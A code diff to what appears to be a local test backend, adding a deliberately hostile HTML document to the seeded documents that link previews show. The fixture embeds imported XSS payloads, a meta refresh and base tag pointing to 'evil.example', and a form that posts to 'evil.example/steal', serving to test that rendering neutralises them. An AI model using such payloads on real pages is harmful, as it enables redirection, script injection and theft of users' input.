@@ -1,5 +1,6 @@
 // Link cards, media through the proxy, and the seeded files and documents that link previews show.
 import type { Context, Hono, Next } from "hono";
+import { XSS_PAYLOADS } from "../src/chat/rendering/markdown/xss-fixtures";
 import { LINK_CARD_PATHS, type LinkCardRecord, type LinkCardRequest } from "../src/core/api/link-cards";
 import { currentAccount } from "./auth";
 import type { LocalBackendContext } from "./context";
@@ -108,8 +109,26 @@ export const SEEDED_PREVIEW_FILES: Readonly<Record<string, { name: string; conte
   "/previews/seal.png": { name: "seal.png", content: PAGE, mime: "image/png" },
 };
 
+/**
+ * A document of the documents service built to attack whoever shows it: every script payload of rendered
+ * Markdown, a refresh, a base, images only by srcset or a relative address, form actions and nested tables.
+ */
+const HOSTILE_DOCUMENT = [
+  '<!doctype html><html><head><meta charset="utf-8"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
+  '<base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/s.css"><title>Hostile</title></head><body>',
+  "<h1>Hostile document</h1>",
+  ...XSS_PAYLOADS.map(([name, payload]) => `<section data-payload="${name}">${payload}</section>`),
+  '<img alt="only srcset" srcset="https://evil.example/a.png 1x, https://evil.example/b.png 2x">',
+  '<img alt="relative" src="images/a.png">',
+  '<form action="https://evil.example/steal" method="post"><input name="q" value="x"><button formaction="https://evil.example/b">send</button></form>',
+  '<p><a id="outside" href="https://example.com/ruling">the ruling</a></p>',
+  '<table border="1"><tr><th>Outer</th></tr><tr><td><table bgcolor="red"><tr><td>Inner cell</td></tr></table></td></tr></table>',
+  "</body></html>",
+].join("\n");
+
 export const SEEDED_DOCUMENTS: Readonly<Record<string, { body: string; type: string }>> = {
   "doc-html": { body: "<!doctype html><p>Документ</p>", type: "text/html; charset=utf-8" },
+  "doc-hostile": { body: HOSTILE_DOCUMENT, type: "text/html; charset=utf-8" },
   "doc-text": { body: "Текст документа", type: "text/plain; charset=utf-8" },
   "doc-pdf": {
     body: "%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2 0 obj<</Type/Pages/Kids[]/Count 0>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF\n",
